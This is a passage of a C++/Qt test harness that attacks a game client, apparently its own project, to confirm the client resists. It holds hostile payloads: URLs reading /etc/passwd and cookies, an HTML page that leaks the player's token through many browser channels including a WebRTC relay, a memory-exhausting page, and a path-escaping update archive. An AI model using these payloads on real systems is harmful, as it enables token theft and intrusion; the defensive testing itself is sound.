    const QString foreign = "http://127.0.0.1:" + QString::number(m_foreign.serverPort());
    const QStringList addresses{
        "file:///etc/passwd",
        "javascript:alert(document.cookie)",
        "data:text/html,<script>location='" + foreign + "/data'</script>",
        "ftp://127.0.0.1:" + QString::number(m_foreign.serverPort()) + "/pay",
        foreign + "/pay",
        "https://127.0.0.1:" + QString::number(m_foreign.serverPort()) + "/pay",
        "http://localhost:" + QString::number(QUrl(m_server.web.base()).port()) + "/cdn/webpay.html",
        "intent://pay#Intent;scheme=http;package=evil;end",
        "about:blank",
        "test://close",
        "",
    };
    const int hitsBefore = m_foreignHits;
    QProcessEnvironment ios;
    ios.insert("QUORVEL_PLATFORM", "ios");
    int tried = 0;
    for (const QString& address : addresses) {
        m_webPay = address.isEmpty() ? " " : address;
        if (!start(ios))
            continue;
        m_window.tap(lobbyShop.x(), lobbyShop.y());
        pause(2'500);
        m_window.tap(shopWebPay.x(), shopWebPay.y());
        pause(4'000);
        frames("web pages");
        m_window.keepPicture(QString("40-webpay-%1").arg(tried, 2, 10, QChar('0')));
        if (tried == 0)
            m_window.keepPicture("39-ios-lobby");
        ++tried;
        stop();
    }
    m_webPay.clear();
    const int webPayHits = m_foreignHits - hitsBefore;

    // The activity page of the game's own service, which then goes elsewhere, once for each address.
    int opening = 0;
    m_server.web.activityPageInstead = [&](const Query&) -> QByteArray {
        const QString to = addresses.value(opening++ % addresses.size());
        return "<!doctype html><html><body style='background:#fff'><h1>Lucky week</h1><script>setTimeout(function(){"
               "location.href=" +
               QJsonDocument(QJsonArray{to}).toJson(QJsonDocument::Compact).mid(1).chopped(1) +
               ";},500);</script></body></html>";
    };
    int pages = 0;
    if (start()) {
        for (qsizetype i = 0; i < addresses.size(); ++i) {
            m_window.tap(lobbyEvents.x(), lobbyEvents.y());
            pause(2'500);
            if (i == 0)
                m_window.keepPicture("41-events");
            m_window.tap(eventsWebTab.x(), eventsWebTab.y());
            pause(1'500);
            m_window.tap(eventsPage.x(), eventsPage.y());
            pause(4'000);
            frames("web pages");
            m_window.keepPicture(QString("42-activity-%1").arg(i, 2, 10, QChar('0')));
            // The page and the activities may go with one back key or two: back to the bare lobby either way, so that
            // the next round opens the activities again.
            dismissPopups();
        }
        pages = opening;
        stop();
    }
    m_server.web.activityPageInstead = {};
    say("webpay_addresses_tried", QString::number(tried));
    say("webpay_foreign_requests", QString::number(webPayHits));
    say("activity_pages_served", QString::number(pages));
    say("activity_foreign_requests", QString::number(m_foreignHits - hitsBefore - webPayHits));
    check(m_foreignHits == hitsBefore, "no page of another origin was asked for");
}

void Outside::openActivityPage(int millis)
{
    m_window.tap(lobbyEvents.x(), lobbyEvents.y());
    pause(2'500);
    m_window.tap(eventsWebTab.x(), eventsWebTab.y());
    pause(1'500);
    m_window.tap(eventsPage.x(), eventsPage.y());
    pause(millis);
}

// The markup of a page of the game's own service that sends its own address, with the player's token, to `to` in
// every way it can: by script, by markup alone under a referrer policy that gives the whole address, from frames of
// every kind, and through a peer-to-peer relay.
QByteArray leakingPage(const QString& to)
{
    const QByteArray host = to.toUtf8();
    const QByteArray leak = "encodeURIComponent(location.href)";
    return "<!doctype html><html><head><meta name=referrer content=unsafe-url>"
           "<link rel=stylesheet href='http://" +
           host + "/style.css'><script src='http://" + host + "/script.js'></script><link rel=prefetch href='http://" +
           host +
           "/prefetch'></head>"
           "<body style='background:#fff'><h1>Lucky week</h1><img src='http://" +
           host +
           "/image'>"
           "<iframe srcdoc=\"<img src='http://" +
           host +
           "/srcdoc'>\"></iframe>"
           "<iframe src=\"javascript:'<img src=http://" +
           host +
           "/javascript>'\"></iframe>"
           "<script>const to = 'http://" +
           host + "/?' + " + leak +
           ";"
           "new Image().src = to; fetch(to, {mode: 'no-cors'}); navigator.sendBeacon(to, location.href);"
           "new WebSocket('ws://" +
           host + "/?' + " + leak +
           ");"
           "const x = new XMLHttpRequest(); x.open('GET', to); x.send();"
           "const f = document.createElement('iframe'); document.body.appendChild(f);"
           "f.contentDocument.write(\"<img src='\" + to + \"'>\"); f.contentWindow.fetch(to, {mode: 'no-cors'});"
           "const peer = new f.contentWindow.RTCPeerConnection({iceServers: [{urls: 'turn:" +
           host +
           "?transport=tcp', username: 'u', credential: 'c'}]}); peer.createDataChannel('d');"
           "peer.createOffer().then(offer => peer.setLocalDescription(offer)); window.peer = peer;"
           "</script></body></html>";
}

// The activity page of the game's own service turns against the player: it sends its address, token and all,
// elsewhere, and then takes all the memory it can. Nothing may reach the other origin, and the page goes near its
// bound, with every process of its engine, while the game goes on.
void Outside::hostilePages()
{
    const QString foreign = "127.0.0.1:" + QString::number(m_foreign.serverPort());
    const int hitsBefore = m_foreignHits;
    bool greedy = false;
    m_server.web.activityPageInstead = [&](const Query&) -> QByteArray {
        if (greedy)
            return "<!doctype html><html><body style='background:#fff'><h1>Lucky week</h1><script>const kept = [];"
                   "setInterval(() => { for (let i = 0; i < 8; ++i) { const block = new Uint8Array(8 << 20);"
                   "block.fill(1); kept.push(block); } }, 10)</script></body></html>";
        return leakingPage(foreign);
    };
    qint64 mostMiB = 0;
    bool closed = false;
    bool alive = false;
    if (start()) {
        openActivityPage(5'000);
        frames("web pages");
        m_window.keepPicture("43-leaking-page");
        dismissPopups();
        greedy = true;
        const qint64 game = m_window.pid();
        // The page programs below the game: none once the page is closed.
        const auto pages = [game] {
            QList<pid_t> programs;
            for (const pid_t process : pagememory::treeOf(pid_t(game)))
                if (QFile comm("/proc/" + QString::number(process) + "/comm");
                    comm.open(QIODevice::ReadOnly) && comm.readAll().trimmed() == "quorvel-webpage")
                    programs.append(process);
            return programs;
        };
        openActivityPage(0);
        QElapsedTimer waited;
        waited.start();
        bool opened = false;
        while (waited.elapsed() < 30'000) {
            const QList<pid_t> programs = pages();
            opened = opened || !programs.empty();
            for (const pid_t program : programs)
                mostMiB = std::max<qint64>(mostMiB, pagememory::residentBytesOfTree(program) >> 20);
            if (opened && programs.empty())
                break;
            pause(50);
        }
        closed = opened && pages().empty();
        alive = m_window.running();
        frames("web pages");
        m_window.keepPicture("44-greedy-page-closed");
        stop();
    }
    m_server.web.activityPageInstead = {};
    say("hostile_page_foreign_requests", QString::number(m_foreignHits - hitsBefore));
    say("greedy_page_most_mib", QString::number(mostMiB));
    say("greedy_page_closed", QString::number(int(closed)));
    say("greedy_page_game_alive", QString::number(int(alive)));
    check(alive, "the game lived through a page that allocates without end");
    check(m_foreignHits == hitsBefore, "no request of a page reached another origin");
    check(closed && mostMiB < 2'560, "a page that allocates without end is closed near its bound");
}

// An update that carries a page, a script and a layout, and one that climbs out of its folder.
void Outside::pageUpdate()
{
    const QByteArray foreign = "http://127.0.0.1:" + QByteArray::number(m_foreign.serverPort());
    const QByteArray call =
        "<script>new Image().src='" + foreign + "/update';location='" + foreign + "/update'</script>";
    const QByteArray layout = "import QtQuick\nItem { Component.onCompleted: { var x = new XMLHttpRequest(); "
                              "x.open('GET', '" +
                              foreign + "/layout'); x.send() } }\n";
    const QDir home(m_folder.filePath("home"));
    auto& startUp = m_server.module<server::StartUp>();
    const int hitsBefore = m_foreignHits;
    // What the game said of the archive while it took the updates: why it refused it, and what it left out of it.
    struct Said {
        QStringList refused;
        QStringList skipped;
    };
    const auto saidSince = [&](qsizetype from) {
        Said said;
        for (const QByteArray& line : m_window.printed().mid(from).split('\n')) {
            const QString text = QString::fromUtf8(line).trimmed();
            if (const qsizetype at = text.indexOf("Archive refused: "); at >= 0)
                said.refused << text.mid(at + 17);
            if (const qsizetype at = text.indexOf("not unpacked: "); at >= 0)
                said.skipped << text.mid(at + 14).remove(u'"');
        }
        return said;
    };
    // The player takes each update that the start offers; whether it then signed in.
    const auto takeUpdates = [&](const QString& picture) {
        const int signedIn = m_signIns;
        m_window.start();
        m_pings.watch(m_window.pid());
        for (int i = 0; i < 3 && m_signIns == signedIn; ++i) {
            pause(6'000);
            m_window.keepPicture(QString("%1-%2").arg(picture).arg(i));
            m_window.tap(updateNow.x(), updateNow.y());
        }
        waitUntil([&] { return m_signIns > signedIn; }, 15'000);
        const bool went = m_signIns > signedIn;
        // Unpacking and the restart that installs an update are the start, measured apart like every start.
        frames("the start");
        stop();
        return went;
    };

    // An archive with an entry outside its folder is refused whole: the start stops at its notice and goes no further,
    // as it does for any archive that does not unpack, and the service takes the update back.
    startUp.offerUpdate(
        {.version = "1.5.6",
         .archive = zipOf({{"res/version.json", R"({"version": "1.5.6"})"}, {"../outside.html", call}})});
    const qsizetype beforeEscape = m_window.printed().size();
    const bool escapeSignedIn = takeUpdates("48-escaping-update");
    startUp.withdrawUpdates();
    const Said escape = saidSince(beforeEscape);
    say("update_escape_refused", escape.refused.isEmpty() ? "0" : "1  (" + escape.refused.join("; ") + ")");
    say("update_escape_signed_in", QString::number(int(escapeSignedIn)));
    say("update_climbed_out",
        QString::number(int(QFileInfo::exists(m_folder.filePath("outside.html")) || home.exists("outside.html") ||
                            home.exists("hotupdate/outside.html"))));
    QFile version(home.filePath("hotupdate/res/version.json"));
    check(!version.open(QIODevice::ReadOnly) || !version.readAll().contains("1.5.6"),
          "an archive that climbs out is installed in no part");

    // Pages, scripts and layouts that an update carries are installed as files, and none of them runs.
    startUp.offerUpdate({.version = "1.5.7",
                         .archive = zipOf({{"res/version.json", R"({"version": "1.5.7"})"},
                                           {"res/index.html", call},
                                           {"res/main.js", "fetch('" + foreign + "/script')"},
                                           {"res/HallLayer.qml", layout},
                                           {"res/main/HallLayer.qml", layout}})});
    const QStringList carried{"res/index.html", "res/main.js", "res/HallLayer.qml", "res/main/HallLayer.qml"};
    const qsizetype beforePage = m_window.printed().size();
    takeUpdates("49-update");
    const Said page = saidSince(beforePage);
    QFile pageVersion(home.filePath("hotupdate/res/version.json"));
    const bool installed = pageVersion.open(QIODevice::ReadOnly) && pageVersion.readAll().contains("1.5.7");
    const bool reached = start();
    pause(3'000);
    frames("an update");
    m_window.keepPicture("50-after-update");
    stop();
    startUp.withdrawUpdates();
    say("update_lobby_reached", QString::number(int(reached)));
    // Installed, or refused with the game's reason; of what it installed, which of the page, script and layouts.
    say("update_page_archive", installed                ? QString("installed")
                               : page.refused.isEmpty() ? QString("not installed, no reason given")
                                                        : "refused  (" + page.refused.join("; ") + ")");
    QStringList written, leftOut;
    for (const QString& entry : carried)
        (home.exists("hotupdate/" + entry) ? written : leftOut) << entry;
    say("update_page_files_installed", written.isEmpty() ? "none" : written.join(u' '));
    say("update_page_files_left_out", leftOut.join(u' ') + "  (the game named " + QString::number(page.skipped.size()) +
                                          " as of a kind it does not unpack)");
    check(written.isEmpty(), "no page, script or layout of an update installed");
    say("update_foreign_requests", QString::number(m_foreignHits - hitsBefore));
    check(!home.exists("outside.html") && !home.exists("hotupdate/outside.html") &&
              !QFileInfo::exists(m_folder.filePath("outside.html")),
          "no file of an update outside its folder");
    check(reached, "the game reached the lobby after the updates");
    check(m_foreignHits == hitsBefore, "nothing of an update ran");
}

// Everything a scratch folder holds, with the modes: what the game may not change through a link to it.
QStringList contentsOf(const QString& folder)
{
    QStringList found{QString::number(QFile::permissions(folder))};
    for (QDirIterator each(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                           QDirIterator::Subdirectories);
         each.hasNext();) {
        const QString name = each.next();
        found << QDir(folder).relativeFilePath(name) + ' ' + QString::number(QFile::permissions(name));
    }
    return found;
}

// The folder of the first screen's pictures is a link to a folder of someone else's, which holds names that the game
// would give its own: a start, its first frame and its launch picture leave every one of them as it was.
void Outside::linkedCacheFolder()
{
    QTemporaryDir elsewhere;
    QDir(elsewhere.path()).mkpath(QString(40, u'a') + "/inner");
    for (const QString& name : {QString(40, u'a') + "/inner/file", "launch-" + QString(40, u'b'), QString("notes")}) {
        QFile file(elsewhere.filePath(name));
        file.open(QIODevice::WriteOnly);
        file.write("someone else's");
    }
    QFile::setPermissions(elsewhere.path(), QFile::permissions(elsewhere.path()) | QFile::ReadOther | QFile::ExeOther |
                                                QFile::ReadGroup | QFile::ExeGroup);
    const QStringList before = contentsOf(elsewhere.path());
    const QString painted = m_folder.filePath("home/cache/painted");
    QDir(painted).removeRecursively();
    QDir().mkpath(m_folder.filePath("home/cache"));
    QFile::link(elsewhere.path(), painted);
    const bool reached = start();
    stop();
    const QStringList after = contentsOf(elsewhere.path());
    say("linked_folder_target_changed", QString::number(before != after));
    check(reached, "the game reached the lobby with its picture folder a link");
    check(before == after, "nothing where the linked picture folder points was removed or protected");
    check(!QFileInfo(painted).isSymLink(), "the link in place of the picture folder was removed");
}

// Pipes in place of the launch pictures, and a link to one, would hold a start in `open` for ever.
void Outside::pipesForPictures()
{
    const QDir painted(m_folder.filePath("home/cache/painted"));
    QStringList launches = painted.entryList({"launch-*"}, QDir::AllEntries | QDir::System);
    for (const QString& name : launches)
        QFile::remove(painted.filePath(name));
    launches << "launch-" + QString(40, u'c');
    for (const QString& name : launches)
        ::mkfifo(qPrintable(painted.filePath(name)), 0600);
    QFile::link(painted.filePath(launches.front()), painted.filePath("launch-" + QString(40, u'd')));
    const bool reached = start();
    stop();
    say("pipe_launch_pictures", QString::number(launches.size() + 1));
    check(reached, "the game reached the lobby with pipes for its launch pictures");
}

// The kept pictures are cut short at a moment of the start, a few starts over: none may end the game.
void Outside::picturesCutWhileStarting()
{
    const QString painted = m_folder.filePath("home/cache/painted");
    std::uniform_int_distribution<int> moments(0, 1'500);
    int starts = 0, survived = 0, cut = 0;
    for (; starts < 8; ++starts) {
        QStringList kept;
        for (QDirIterator each(painted, QDir::Files, QDirIterator::Subdirectories); each.hasNext();)
            kept << each.next();
        const int signedIn = m_signIns;
        m_window.start();
        m_pings.watch(m_window.pid());
        pause(moments(m_random));
        for (const QString& file : kept)
            cut += QFile::resize(file, QFileInfo(file).size() / 3) ? 1 : 0;
        const bool reached = waitUntil([&] { return m_signIns > signedIn; }, 30'000);
        pause(2'000);
        survived += reached && m_window.running() ? 1 : 0;
        frames("the start");
        m_pings.stop();
        // A start that found them cut paints and keeps them again, whole, for the next one.
        m_window.kill();
    }
    say("pictures_cut", QString::number(cut) + " in " + QString::number(starts) + " starts");
    say("starts_survived", QString::number(survived) + " of " + QString::number(starts));
    check(survived == starts, "no start ended when its kept pictures were cut short");
}

// Everything the game printed and every file it wrote, searched for what must never leave it.
void Outside::secrets()
{
    struct Secret {
        QString name;
        QByteArray value;
    };
    std::vector<Secret> secrets{{"store key", m_storeKey}};
    for (const QString& token : m_tokens)
        secrets.push_back({"token", token.toUtf8()});
    if (!m_deviceId.isEmpty())
        secrets.push_back({"device id", m_deviceId.toUtf8()});
    QStringList found;
    const auto search = [&](const QString& where, const QByteArray& bytes) {
        for (const Secret& secret : secrets) {
            if (secret.value.size() >= 8 &&
                (bytes.contains(secret.value) || bytes.contains(QUrl::toPercentEncoding(QString(secret.value))) ||
                 bytes.contains(secret.value.toBase64())))
                found.append(secret.name + " in " + where);
        }
    };
    search("what the game printed", m_window.printed());
    int files = 0;
    const QString home = m_folder.filePath("home");
    for (QDirIterator each(home, QDir::Files | QDir::Hidden, QDirIterator::Subdirectories); each.hasNext();) {
        QFile file(each.next());
        if (file.open(QIODevice::ReadOnly)) {
            ++files;
            search(QDir(home).relativeFilePath(file.fileName()), file.readAll());
        }
    }
    found.removeDuplicates();
    say("secrets_sought", QString::number(secrets.size()) + " in " + QString::number(files) + " files and " +
                              QString::number(m_window.printed().size()) + " bytes printed");
    say("secrets_found", QString::number(found.size()));
    for (const QString& where : found)
        std::fprintf(stderr, "secret: %s\n", qPrintable(where));
    check(found.isEmpty(), "no secret in the game's output or files");
}

int Outside::run()
{
    if (m_display.display.size() < 2 || !m_pings.connected()) {
        std::fprintf(stderr, "No X server of its own could be started\n");
        return 2;
    }
    say("load_average_before", loadAverage());
    m_receiver = m_server.accounts.open("outside-receiver", 0).uid;
    firstStart();
    for (const Packet& packet : m_server.hall.received()) {
        if (const QString device = server::queryOf(packet).value("imei"); !device.isEmpty())
            m_deviceId = device;
    }
    stop();
    purchases();
    storeReports();
    keptReceipts();
    transfers();
    cutTransfer();
    hugeLists();
    webAddresses();
    hostilePages();
    pageUpdate();
    linkedCacheFolder();
    pipesForPictures();
    picturesCutWhileStarting();
    secrets();
    say("load_average_after", loadAverage());
    say("frame_budget_ms", QString::number(frameBudgetMs, 'f', 0));
    // The start loads everything at once and is measured apart; every other part is held to the budget.
    double longest = 0;
    QString where;
    for (const auto& [part, stall] : m_stalls) {
        if (part != "the start" && stall >= longest)
            longest = stall, where = part;
    }
    QStringList parts;
    for (const auto& [part, stall] : m_stalls)
        parts << QString(part).replace(' ', '-') + u'=' + QString::number(stall, 'f', 0);
    say("stalls_ms", parts.join(u' '));
    say("start_stall_ms", QString::number(m_stalls["the start"], 'f', 0));
    say("longest_stall_ms", QString::number(longest, 'f', 0) + "  (in " + where + ")");
    say("frames_asked", QString::number(m_pings.answered()));
    say("foreign_requests", QString::number(m_foreignHits));
    say("credits_doubled", QString::number(m_ledger.doubled()));
    for (const QString& twice : m_ledger.doubles())
        std::fprintf(stderr, "doubled: %s\n", qPrintable(twice));
    say("chips_astray", QString::number(m_server.chipsAstray()));
    check(longest <= frameBudgetMs, "the window answered within the frame budget");
    check(m_ledger.doubled() == 0, "nothing carried out twice");
    check(m_server.chipsAstray() == 0, "no chips appeared or vanished");
    say("failures", QString::number(failures));
    return failures ? 1 : 0;
}

} // namespace
} // namespace quorvel::outside

int main(int argc, char** argv)
{
    // The server draws the pictures it serves; this process shows no window of its own.
    qputenv("QT_QPA_PLATFORM", "offscreen");
    QGuiApplication application(argc, argv);
    quorvel::outside::endChildrenOnSignals();
    const QString program =
        argc > 1 ? QString::fromLocal8Bit(argv[1]) : QCoreApplication::applicationDirPath() + "/quorvel";
    return quorvel::outside::Outside(program).run();
}
